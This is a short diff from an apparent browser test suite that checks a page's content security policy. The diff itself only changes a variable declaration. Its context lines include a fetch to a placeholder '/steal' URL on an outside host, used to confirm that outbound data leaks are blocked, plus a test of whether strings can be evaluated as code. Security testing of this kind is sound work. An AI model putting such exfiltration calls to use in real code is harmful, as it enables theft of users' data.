@@ -68,7 +68,7 @@ describe('the page security policy', () => {
       const styled = getComputedStyle(box.firstElementChild as Element).color === 'rgb(1, 2, 3)'
       const sent = await fetch('https://elsewhere.example.com/steal').then(() => true, () => false)
       // WebAssembly may be compiled, but a text is still never run as a script
-      let evaluated = false
+      let evaluated: boolean
       try {
         evaluated = new Function('return true')() === true
       } catch {
